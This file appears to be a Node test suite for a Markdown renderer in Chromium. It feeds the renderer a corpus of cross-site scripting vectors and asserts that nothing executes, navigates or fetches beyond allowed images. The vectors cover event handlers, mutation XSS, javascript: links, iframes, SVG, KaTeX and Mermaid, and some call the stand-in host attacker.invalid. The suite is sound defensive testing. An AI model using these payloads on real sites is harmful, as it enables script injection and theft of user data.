// Known attack vectors through the whole renderer in Chromium, with no
// content policy to help: nothing may run, navigate, or fetch anything but
// the images a document is allowed to show.
import { after, before, describe, it } from "node:test";
import assert from "node:assert/strict";
import { openSession } from "../../bench/harness/session.mjs";

const PWN = "window.__pwned=1";
const EVIL = "http://attacker.invalid";
const ALLOWED_IMAGE = `${EVIL}/allowed-remote.png`;
const ASSET_BASE = "http://localasset.localhost/TOKEN/dir/";

const corpus = {
  "raw HTML handlers": [
    `<img src=x onerror="${PWN}">`,
    `<svg onload="${PWN}"></svg>`,
    `<body onload="${PWN}">`,
    `<details open ontoggle="${PWN}"><summary>s</summary>x</details>`,
    `<input autofocus onfocus="${PWN}">`,
    `<div onmouseover="${PWN}" onclick="${PWN}">hover</div>`,
    `<a href="#" onclick="${PWN}">click</a>`,
    `<marquee onstart="${PWN}">m</marquee>`,
    `<video><source onerror="${PWN}"></video>`,
    `<audio src=x onerror="${PWN}"></audio>`,
    `<script>${PWN}</script>`,
    `<SCRIPT SRC=${EVIL}/x.js></SCRIPT>`,
  ],
  "mutation XSS": [
    `<noscript><p title="</noscript><img src=x onerror=${PWN}>">`,
    `<math><mtext><table><mglyph><style><img src=x onerror=${PWN}>`,
    `<svg></p><style><a id="</style><img src=1 onerror=${PWN}>">`,
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${PWN}>`,
    `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${PWN} src=1>"></path></textarea></mtext></svg></mglyph></mi></math>`,
    `<template><img src=x onerror="${PWN}"></template>`,
    `<textarea><img src=x onerror="${PWN}"></textarea>`,
    `<select><option><img src=x onerror="${PWN}"></option></select>`,
    `<xmp><img src=x onerror="${PWN}"></xmp>`,
    `<div><style><!--</style><img src=x onerror="${PWN}">--></div>`,
    `<![CDATA[><img src=x onerror=${PWN}>]]>`,
    `<!--><img src=x onerror=${PWN}>-->`,
  ],
  "link schemes": [
    `[a](javascript:${PWN})`,
    `[b](JAVASCRIPT:${PWN})`,
    `[c](JaVaScRiPt:${PWN})`,
    `<a href="  javascript:${PWN}">d</a>`,
    `<a href="\tjavascript:${PWN}">e</a>`,
    `<a href="jav&#x09;ascript:${PWN}">f</a>`,
    `<a href="&#106;avascript:${PWN}">g</a>`,
    `<a href="javascript&colon;${PWN}">h</a>`,
    `[i](vbscript:msgbox(1))`,
    `<a href="data:text/html,<script>opener.${PWN}</script>">j</a>`,
    `[k](file:///etc/passwd)`,
    `[l]: javascript:${PWN}\n\n[l]`,
    `<map name="m"><area shape="rect" coords="0,0,99,99" href="javascript:${PWN}"></map>`,
    `<a href="${EVIL}/page" ping="${EVIL}/ping" target="_top">m</a>`,
    `<a href="${EVIL}/dl" download>n</a>`,
  ],
  "embedding and page control": [
    `<iframe src="javascript:${PWN}"></iframe>`,
    `<iframe srcdoc="<script>parent.${PWN}</script>"></iframe>`,
    `<object data="${EVIL}/o.swf"></object>`,
    `<embed src="${EVIL}/e.swf">`,
    `<base href="${EVIL}/">`,
    `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`,
    `<meta http-equiv="set-cookie" content="x=1">`,
    `<link rel="stylesheet" href="${EVIL}/x.css">`,
    `<link rel="prefetch" href="${EVIL}/prefetch">`,
    `<style>@import url(${EVIL}/import.css); body{background:url(${EVIL}/bg.png)}</style>`,
    `<div style="background:url(${EVIL}/style.png)">styled</div>`,
    `<form action="${EVIL}/form"><button>send</button></form>`,
    `<button formaction="javascript:${PWN}">b</button>`,
    `<img srcset="${EVIL}/srcset.png 1x">`,
    `<picture><source srcset="${EVIL}/picture.png"><img></picture>`,
    `<video poster="${EVIL}/poster.png"></video>`,
    `<input type="image" src="${EVIL}/input.png">`,
    `<table background="${EVIL}/table.png"><tr><td>t</td></tr></table>`,
    `<div id="markdown">clobber</div><img name="getElementById"><form id="nolu"></form>`,
  ],
  "SVG and MathML": [
    `<svg><script>${PWN}</script></svg>`,
    `<svg><a xlink:href="javascript:${PWN}"><text>t</text></a></svg>`,
    `<svg><image href="${EVIL}/svg-image.png"/></svg>`,
    `<svg><foreignObject><img src=x onerror="${PWN}"></foreignObject></svg>`,
    `<math><a href="javascript:${PWN}">m</a></math>`,
    `<math><maction actiontype="statusline" xlink:href="javascript:${PWN}">x</maction></math>`,
  ],
  "math": [
    `$\\href{javascript:${PWN}}{x}$`,
    `$\\url{javascript:${PWN}}$`,
    `$\\htmlData{onmouseover=${PWN}}{y}$`,
    `$\\htmlId{markdown}{z}$`,
    `$\\htmlStyle{background:url(${EVIL}/katex.png)}{w}$`,
    `$$\n\\includegraphics{${EVIL}/katex-graphic.png}\n$$`,
    `$<img src=x onerror=${PWN}>$`,
    `$$\n</div><img src=x onerror=${PWN}>\n$$`,
  ],
  "diagrams": [
    "```mermaid\ngraph TD\n  A --> B\n  click A callback \"tip\"\n  click B \"javascript:window.__pwned=1\"\n```",
    "```mermaid\ngraph TD\n  A[\"<img src=x onerror=window.__pwned=1>\"] --> B\n```",
    "```mermaid\ngraph TD\n  A --> B\n  click A href \"javascript:window.__pwned=1\"\n```",
    `\`\`\`mermaid\n%%{init: {"securityLevel": "loose"}}%%\ngraph TD\n  A --> B\n  click A call alert()\n\`\`\``,
    "```mermaid\nflowchart TD\n  A@{ img: 'http://attacker.invalid/mermaid-img.png' }\n```",
    "```mermaid\nsequenceDiagram\n  A->>B: <script>window.__pwned=1</script>\n```",
    "```mermaid\ngraph TD\n  A[\"<a href='javascript:window.__pwned=1'>x</a>\"]\n```",
  ],
  "headings and front matter": [
    `---\ntitle: "<img src=x onerror=${PWN}>"\n---\n# Title`,
    `# <img src=x onerror="${PWN}">`,
    `## Heading <script>${PWN}</script>`,
    `### <a href="javascript:${PWN}">link heading</a>`,
    "Setext <svg onload=window.__pwned=1>\n===",
  ],
  "everything else": [
    `\`\`\`html\n<img src=x onerror="${PWN}">\n\`\`\``,
    `\`<img src=x onerror="${PWN}">\``,
    `> [!NOTE]\n> <img src=x onerror="${PWN}">`,
    `Footnote[^a"onmouseover="${PWN}].\n\n[^a"onmouseover="${PWN}]: note`,
    `<details><summary><img src=x onerror="${PWN}"></summary>`,
    `<String onclick="${PWN}">`,
    `<span id="user-content-nolu-src-x-0" onclick="${PWN}">marker lookalike</span>`,
    `![alt](${ALLOWED_IMAGE})`,
    `![out](//attacker.invalid/protocol-relative.png) ![abs](/etc/passwd) ![f](file:///etc/passwd)`,
    `![svg](data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+)`,
  ],
};

let session;
let page;
const requests = [];
const navigations = [];
const popups = [];
const dialogs = [];

before(async () => {
  session = await openSession();
  page = await session.page();
  await page.evaluate(() => {
    window.__opened = [];
    window.open = (...args) => {
      window.__opened.push(args);
      return null;
    };
  });
  page.on("request", (request) => requests.push({ url: request.url(), type: request.resourceType() }));
  page.on("framenavigated", (frame) => navigations.push(frame.url()));
  page.on("dialog", (dialog) => {
    dialogs.push(dialog.message());
    dialog.dismiss().catch(() => {});
  });
  session.context.on("page", (popup) => popups.push(popup.url()));
});

after(async () => {
  await session?.close();
});

// Touch everything a reader could: hover, focus, click every element, open
// every folding block.
async function exercise() {
  await page.evaluate(async () => {
    const article = document.getElementById("markdown");
    for (const element of article.querySelectorAll("*")) {
      for (const type of ["mouseover", "mouseenter", "mousedown", "mouseup", "focus", "animationstart"]) {
        element.dispatchEvent(new Event(type, { bubbles: true }));
      }
      if (typeof element.focus === "function") element.focus();
      if (typeof element.click === "function") element.click();
    }
    for (const details of article.querySelectorAll("details")) details.open = true;
    await new Promise((resolve) => setTimeout(resolve, 50));
  });
}

describe("security corpus", () => {
  for (const [group, vectors] of Object.entries(corpus)) {
    it(`${group}: stays inert`, async () => {
      const pageUrl = page.url();
      const text = vectors.join("\n\n");
      const result = await page.evaluate(([t, base]) => window.nolu.render(t, base), [text, ASSET_BASE]);
      await page.evaluate(async () => {
        await window.nolu.mathDone();
        await window.nolu.diagramsIdle();
      });
      await page.waitForTimeout(200);
      await exercise();
      await page.waitForTimeout(200);

      assert.equal(await page.evaluate(() => window.__pwned), undefined, "the canary was set");
      assert.deepEqual(dialogs, []);
      assert.deepEqual(popups, []);
      assert.equal(page.url(), pageUrl);
      assert.deepEqual(navigations.filter((url) => url !== pageUrl), []);

      const state = await page.evaluate(() => {
        const article = document.getElementById("markdown");
        return {
          scripts: article.querySelectorAll("script, iframe, object, embed, base, meta, link, style, form, svg:not(.icon)").length,
          // KaTeX writes MathML beside its HTML; nothing else may.
          math: [...article.querySelectorAll("math")].filter((m) => !m.closest(".katex-mathml")).length,
          handlers: [...article.querySelectorAll("*")].flatMap((e) => [...e.attributes].filter((a) => /^on/i.test(a.name)).map((a) => a.name)),
          hrefs: [...article.querySelectorAll("[href]")].map((e) => e.getAttribute("href")),
          // KaTeX sizes its boxes with inline styles, and the gaps standing
          // for blocks out of the page take their heights; the document may
          // style nothing.
          styles: [...article.querySelectorAll("[style]")].filter(
            (e) => !(e.closest(".katex") || (e.parentElement === article && e.classList.contains("article-gap"))) || /url\(/i.test(e.getAttribute("style")),
          ).length,
          opened: window.__opened.map((args) => args[0]),
          title: document.title,
        };
      });
      assert.equal(state.scripts, 0);
      assert.equal(state.math, 0);
      assert.deepEqual(state.handlers, []);
      assert.equal(state.styles, 0);
      for (const href of [...state.hrefs, ...state.opened]) {
        assert.match(href, /^(?:#|https?:\/\/|mailto:)/i, `unexpected address ${href}`);
      }
      assert.equal(state.title, "render harness");
      for (const heading of result.headings) {
        assert.equal(typeof heading.text, "string");
        assert.doesNotMatch(heading.id, /[<>"' ]/);
      }
    });
  }

  it("no request left the page except the allowed images", () => {
    const harness = new URL(session.server.url).origin;
    const leaving = requests.filter(({ url }) => !url.startsWith(`${harness}/`) && !url.startsWith("data:"));
    assert.deepEqual(
      leaving.filter(({ url, type }) => !(type === "image" && (url === ALLOWED_IMAGE || url.startsWith(ASSET_BASE)))),
      [],
    );
    assert.ok(leaving.some(({ url }) => url === ALLOWED_IMAGE), "the allowed remote image was requested");
    const own = requests.filter(({ url }) => url.startsWith(`${harness}/`)).map(({ url }) => new URL(url).pathname);
    assert.deepEqual(
      own.filter((path) => path !== "/" && !path.startsWith("/assets/")),
      [],
    );
  });
});
